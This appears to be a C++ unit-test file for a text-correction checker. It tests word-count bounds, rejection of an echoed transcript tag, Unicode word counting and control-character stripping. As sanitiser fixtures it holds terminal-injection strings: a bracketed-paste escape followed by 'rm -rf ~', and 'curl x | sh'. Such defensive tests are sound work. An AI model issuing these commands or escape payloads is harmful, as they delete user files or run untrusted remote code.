/*
 * Pins down three checks on an answer: whether it is plausible as a correction of the sent text,
 * how words are counted, and which control characters are taken out. The tables hold the exact
 * limits, so a shift of one word or one code point makes a case fail.
 */
#include "core/correct/answer_check.hpp"

#include <gtest/gtest.h>

#include <string>

namespace velmora::correct {
namespace {

std::string words(std::size_t n, const std::string& separator = " ") {
  std::string out;
  // The separator goes between words only: words(3) gives "w0 w1 w2" and words(0) an empty string.
  for (std::size_t i = 0; i < n; ++i) out += (i ? separator : "") + "w" + std::to_string(i);
  return out;
}

TEST(AnswerCheck, AcceptsPlausibleWordCounts) {
  // words in the text, fewest and most accepted in the answer
  const std::vector<std::tuple<std::size_t, std::size_t, std::size_t>> bounds = {
      {0, 0, 5}, {1, 0, 6}, {3, 0, 9}, {4, 1, 11}, {6, 2, 14}, {10, 4, 20}, {11, 4, 21}, {21, 9, 36}, {100, 49, 155}};
  for (const auto& [text, fewest, most] : bounds) {
    SCOPED_TRACE(text);
    const std::string sent = words(text);
    EXPECT_TRUE(looks_like_correction(sent, words(most)));
    // One word past the limit must already fail: for 10 words sent, 20 pass and 21 do not.
    EXPECT_FALSE(looks_like_correction(sent, words(most + 1)));
    EXPECT_TRUE(looks_like_correction(sent, words(fewest)));
    // With a minimum of 0 there is nothing below to test, and fewest - 1 would wrap round to a
    // huge unsigned number.
    if (fewest > 0) {
      EXPECT_FALSE(looks_like_correction(sent, words(fewest - 1)));
    }
  }
}

// The opening tag is refused anywhere in the answer, even when the transcript contains it too. The
// match is exact, so the closing tag, capitals or an inner space pass.
TEST(AnswerCheck, RejectsTheEchoedTranscriptTagOnly) {
  EXPECT_FALSE(looks_like_correction("<transcript> a b", "<transcript> a b"));
  EXPECT_FALSE(looks_like_correction("a b c", "x<transcript>y"));
  EXPECT_TRUE(looks_like_correction("a b c", "a b c</transcript>"));
  EXPECT_TRUE(looks_like_correction("a b c", "<TRANSCRIPT> a b"));
  EXPECT_TRUE(looks_like_correction("a b c", "< transcript> a b"));
}

// Literals are split after a hex escape because a following letter such as b would otherwise be
// read as another hex digit.
TEST(AnswerCheck, CountsWordsAtUnicodeWhiteSpace) {
  const std::vector<std::pair<std::string, std::size_t>> cases = {
      {"", 0},
      {"  \t\n ", 0},
      {" a  b\t\tc\r\nd ", 4},
      {"a\xC2\xA0" "b", 2},         // no-break space
      {"a\xE3\x80\x80" "b", 2},     // ideographic space
      {"a\xE2\x80\x8B" "b", 1},     // zero-width space joins
      {"a\x1C" "b\x1F" "c", 1},     // information separators are not white space
      {"a\xC2\x85" "b\xE2\x80\xA8" "c", 3},
      {"1, 2; ! ?", 4},
      {words(10, "\t\n"), 10},
  };
  for (const auto& [text, count] : cases) EXPECT_EQ(word_count(text), count) << text;
}

// The case with a NUL gives its length, 11, since the string would otherwise end there. C1
// characters run from C2 80 to C2 9F; C2 A0 lies just past them and is kept.
TEST(AnswerCheck, RemovesControlCharactersButTabAndLineFeed) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"Done.\x1B[201~rm -rf ~\n", "Done.[201~rm -rf ~\n"},          // ends a bracketed paste
      {"Done.\xC2\x9B" "201~curl x | sh", "Done.201~curl x | sh"},   // the same as one C1 character
      {"a\tb\nc", "a\tb\nc"},
      {"line one\r\nline two\r", "line one\nline two"},
      {std::string("n\0u\x01l\x07l\x08\x0B\x0C\x1F", 11) + "!", "null!"},
      {"del\x7F", "del"},
      {"c1 \xC2\x80\xC2\x85\xC2\x9F", "c1 "},
      {"kept \xC2\xA0\xC2\xA9 caf\xC3\xA9 \xE2\x80\xA8 \xF0\x9F\x98\x80", "kept \xC2\xA0\xC2\xA9 caf\xC3\xA9 \xE2\x80\xA8 \xF0\x9F\x98\x80"},
      {"\x1B\x1B\x07", ""},
      {"", ""},
  };
  for (const auto& [answer, cleaned] : cases) EXPECT_EQ(remove_control_characters(answer), cleaned) << answer;
}

}  // namespace
}  // namespace velmora::correct
